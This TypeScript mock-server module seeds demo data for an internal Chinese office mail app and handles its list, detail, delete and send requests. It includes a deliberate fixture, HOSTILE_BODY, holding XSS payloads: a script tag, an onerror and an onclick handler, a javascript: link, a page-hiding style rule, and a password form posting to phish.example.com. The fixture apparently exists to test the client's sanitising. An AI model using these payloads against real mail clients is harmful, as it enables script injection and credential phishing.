// Internal mail: one message and a copy per party, the sender's in "已发邮件",
// each recipient's (to and cc) in "收件箱".
import { http, type RequestHandler } from 'msw';
import dayjs from 'dayjs';
import { apiBaseUrl, fileBaseUrl } from '@/config';
import { db, registerSeeder, type DemoUser } from '../db';
import { demoRows } from '../demoRows';
import { fail, ok, signedIn, text, type Body } from '../envelope';
import { demoFilePaths } from '../files';
import { copyBook, namesOf, usersOf, type MessageCopy, type SentBy } from '../messageCopies';
import { postedFiles, postedForm } from '../postedForm';
import { seededFiles } from '../seededFiles';

/**
 * Clients name the box with these very texts in youxiangType, so they are part of the interface
 * and not just labels.
 */
export const INBOX = '收件箱';
export const SENT_BOX = '已发邮件';

/**
 * To and Cc hold user guids; names are looked up only when a mail is opened.
 */
interface DemoMessage extends SentBy {
  MailTitle: string;
  MailContent: string;
  To: string[];
  Cc: string[];
}

export type DemoMailCopy = MessageCopy<DemoMessage>;

/**
 * The seeder stores its list under this same key, 'mail'; the two must change together.
 */
const book = copyBook<DemoMessage>({ key: 'mail', idPrefix: 'ml', sentBox: SENT_BOX, receivedBox: INBOX });

/** A blue dot, 8 by 8, inline in a mail body. */
const DOT_PNG = 'iVBORw0KGgoAAAANSUhEUgAAAAgAAAAICAYAAADED76LAAAAE0lEQVR4nGMIWPHpPz7MMDIUAADEubpBgKEG0QAAAABJRU5ErkJggg==';

/**
 * Also used without the base address, for the one picture in the seed whose address is relative.
 */
const relativeAddress = (path: string) => path.split('/').map(encodeURIComponent).join('/');
const fileAddress = (path: string) => fileBaseUrl + relativeAddress(path);

/** A body that tries everything a mail must not do in the app. */
export const HOSTILE_BODY = [
  '<p>各位同事：请查收本周安全通报。</p>',
  '<script>window.__mailScriptRan = true;</script>',
  '<img src="x" onerror="window.__mailScriptRan = true">',
  '<p><a href="javascript:window.__mailScriptRan = true">点击领取福利</a></p>',
  '<p><a href="intent://scan/#Intent;scheme=zxing;end">打开应用</a></p>',
  '<style>body { display: none !important; }</style>',
  '<form action="https://phish.example.com/"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>',
  '<div style="position: fixed; inset: 0; background: red; z-index: 99999">遮罩</div>',
  '<p onclick="window.__mailScriptRan = true">详情请见<a href="https://www.mivo-oa.cn/anquan">安全通报全文</a>。</p>',
].join('\n');

const SUBJECTS = [
  '周会纪要',
  '关于第三季度工作安排的通知',
  '办公楼搬迁时间表',
  '回复：项目进度',
  '年度预算编制要求',
  '安全生产月活动方案',
  '会议室使用规定（修订）',
  '新员工入职培训安排',
  '差旅报销流程说明',
  '档案整理进度汇报',
];

/**
 * Five bodies against ten subjects: a subject meets the same body in every round, since i modulo
 * 10 fixes i modulo 5.
 */
const BODIES = [
  '<p>各位同事：</p><p>本周例会纪要见附件，请各部门按分工落实。</p><p>综合办公室</p>',
  '<p>请于本周五前将相关材料报送综合办公室，逾期将影响后续安排。</p>',
  '<p>具体时间如下：</p><ol><li>周一：整理打包</li><li>周三：搬运</li><li>周五：调试网络</li></ol>',
  '<p>收到，<b>下周一</b>前完成并反馈。</p>',
  '<p>详见<a href="https://www.mivo-oa.cn/yusuan">预算编制说明</a>，如有疑问请联系财务部。</p>',
];

registerSeeder((d) => {
  book.restart();
  const list: DemoMailCopy[] = [];
  const demo = d.users.find((u) => u.LoginID === 'demo')!;
  // Order matters: both loops below pick senders and recipients by index modulo six.
  const senders = ['zhangli', 'zhaolei', 'wujun', 'chenjing', 'shenyu', 'jiangtao'].map((l) => d.users.find((u) => u.LoginID === l)!);
  const base = dayjs('2025-07-01T17:30:00');
  // Turns user objects into the guids a message keeps, then has the book file the copies into
  // list. readBy decides per user whether a copy starts out as read.
  const send = (from: DemoUser, to: DemoUser[], cc: DemoUser[], m: Pick<DemoMessage, 'MailTitle' | 'MailContent' | 'SendTime' | 'attachList'>, readBy: (u: DemoUser) => boolean) => {
    const message: DemoMessage = { ...m, FromUserGuid: from.UserGuid, FromUserName: from.DisplayName, To: to.map((u) => u.UserGuid), Cc: cc.map((u) => u.UserGuid) };
    book.post(list, message, [...to, ...cc], readBy);
  };
  // 40 received mails (or "?demoRows=600" of them): the first few unread, some with files, a link, pictures and a hostile one
  const received = Math.max(40, demoRows());
  // Special mails are chosen by index, and as there are at least 40 rounds, those at 0, 2, 4 and 6
  // always exist.
  for (let i = 0; i < received; i++) {
    const from = senders[i % senders.length];
    // Numbers repeated subjects: i = 10 gives round 1, so the first subject returns with （2）.
    const round = Math.floor(i / SUBJECTS.length);
    let title = SUBJECTS[i % SUBJECTS.length] + (round ? `（${round + 1}）` : '');
    let body = BODIES[i % BODIES.length];
    let attachList: Array<Record<string, unknown>> = [];
    if (i === 0) attachList = seededFiles(d, demoFilePaths.docx, demoFilePaths.pdf);
    if (i === 2) {
      title = '新办公楼效果图';
      body = `<p>效果图如下，点击可查看大图：</p><p><img src="${fileAddress(demoFilePaths.picture)}" alt="效果图" style="max-width: 100%"></p><p>外部图片：<img src="http://img.example.com/banner.png" alt="外部图片" width="40" height="20"></p><p>内嵌图片：<img src="data:image/png;base64,${DOT_PNG}" alt="内嵌图片" width="24" height="24"></p><p>相对地址的图片：<img src="${relativeAddress(demoFilePaths.picture)}" alt="相对地址的图片" width="60"></p><p>联系综合办公室：<a href="mailto:office@mivo-oa.cn">office@mivo-oa.cn</a>，电话 <a href="tel:0571-88886666">0571-88886666</a>，短信 <a href="sms:10086">10086</a></p>`;
      attachList = seededFiles(d, demoFilePaths.picture);
    }
    if (i === 4) attachList = seededFiles(d, demoFilePaths.pdf);
    if (i === 6) {
      title = '安全通报（请勿轻信链接）';
      body = HOSTILE_BODY;
    }
    // Mails 1, 5, 9 and so on carry a cc, giving the detail view both cases.
    const cc = i % 4 === 1 ? [byLoginIn(d, 'sunmei')] : [];
    // Every third mail has a second recipient. Mails lie seven hours apart, so i = 1 is sent at
    // 10:30 on 1 July. Only the demo user's copies of the first three start unread; the test u !==
    // demo compares objects, which works because both come from d.users.
    send(from, [demo, ...(i % 3 === 0 ? [byLoginIn(d, 'zhouqiang')] : [])], cc, { MailTitle: title, MailContent: body, SendTime: base.subtract(i * 7, 'hour').format('YYYY-MM-DDTHH:mm:ss'), attachList }, (u) => u !== demo || i >= 3);
  }
  // 8 sent by the demo user
  const SENT = ['本周工作汇报', '会议室预订确认', '采购清单（草稿）', '关于调整值班表的说明', '培训报名名单', '报销材料补充', '项目周报', '节假日安排'];
  // To and cc lie two places apart in a list of six, so they are never the same person: i = 0
  // takes senders 1 and 3. The first two mails start unread.
  SENT.forEach((t, i) => {
    const to = [senders[(i + 1) % senders.length]];
    const cc = i % 2 === 0 ? [senders[(i + 3) % senders.length]] : [];
    send(demo, to, cc, { MailTitle: t, MailContent: `<p>${t}，请查收。</p>`, SendTime: base.subtract(i * 11 + 3, 'hour').format('YYYY-MM-DDTHH:mm:ss'), attachList: i === 2 ? seededFiles(d, demoFilePaths.text) : [] }, () => i > 1);
  });
  d.ext.set('mail', list);
});

/**
 * Searches the database handed to the seeder. A login that does not exist yields undefined despite
 * the assertion and fails once its guid is read.
 */
function byLoginIn(d: typeof db, login: string): DemoUser {
  return d.users.find((u) => u.LoginID === login)!;
}

/** Unread inbox copies of a user: the home board's "公务邮件". */
export const unreadMailCount = book.unread;

/**
 * The ampersand must go first; otherwise the & of a fresh &lt; would be escaped again and show up
 * as text.
 */
const escapeHtml = (s: string) => s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');

/**
 * Every check returns before deliver is reached, so a refused mail leaves no copies behind.
 */
function fasong(user: DemoUser, b: Body): Response {
  const f = postedForm(b.FormEntityData);
  if (!f) return fail('邮件数据格式错误');
  const title = text(f.MailTitle);
  if (title === '') return fail('请输入邮件主题！');
  // A falsy result means the list could not be resolved to users, which differs from an empty
  // list: cc may be empty, but to may not, and that is checked separately below.
  const to = usersOf(b.ToUserGuidList);
  const cc = usersOf(b.ChaoSongUserGuidList);
  if (!to || !cc) return fail('收件人不存在');
  if (to.length === 0) return fail('收件人不能为空！');
  const files = postedFiles(b, user);
  if (!files) return fail('附件列表格式错误');
  // the body is typed as plain text: kept as text when it is shown as HTML; an
  // untouched reply sends the answered mail's own HTML back, which stays HTML
  const answered = book.copies().find((c) => c.id === f.MailGuid && c.owner === user.UserGuid);
  const typed = text(f.MailContent);
  // The comparison is exact, so changing one character of the answered HTML makes the whole body
  // plain text. Escaping runs before the line breaks are replaced, or the new tags would be
  // escaped too: "a<b", a newline and "c" become "a&lt;b<br>c".
  const content = answered && typed === answered.message.MailContent ? typed : escapeHtml(typed).replace(/\r?\n/g, '<br>');
  // The sender goes in as the user, not as fields of the message, so the posted form cannot name
  // another one.
  book.deliver(user, { MailTitle: title, MailContent: content, To: to.map((u) => u.UserGuid), Cc: cc.map((u) => u.UserGuid), attachList: files }, [...to, ...cc]);
  return ok({}, '发送成功');
}

export const mailHandlers: RequestHandler[] = [
  ...book.handlers({
    list: {
      path: `${apiBaseUrl}/Mail/DataGrid`,
      boxKey: 'youxiangType',
      // Search covers the subject and the sender's name, not the body.
      matches: (m, q) => m.MailTitle.includes(q) || m.FromUserName.includes(q),
      // MailGuid is the id of the copy, not of the shared message, so each party opens its mail
      // under an id of its own.
      row: (c) => ({ MailGuid: c.id, MailTitle: c.message.MailTitle, FromUserName: c.message.FromUserName, SendTime: c.message.SendTime, Haveread: c.read, BoxType: c.box }),
    },
    detail: {
      path: `${apiBaseUrl}/Mail/MailDetail`,
      idKey: 'MailGuid',
      // The content is sent as stored, markup included, so the seeded hostile mail reaches the
      // client unchanged and the client must cope with it.
      entity: ({ id, message: m }) => ({
        MailGuid: id,
        MailTitle: m.MailTitle,
        MailContent: m.MailContent,
        FromUserGuid: m.FromUserGuid,
        FromUserName: m.FromUserName,
        SendTime: m.SendTime,
        ToUserUserNameList: namesOf(m.To),
        ChaoSongUserNameList: namesOf(m.Cc),
      }),
    },
    remove: { path: `${apiBaseUrl}/Mail/Mail_delete` },
    missing: '该邮件不存在或已被删除',
  }),
  http.post(`${apiBaseUrl}/Mail/fasong`, signedIn(fasong)),
];
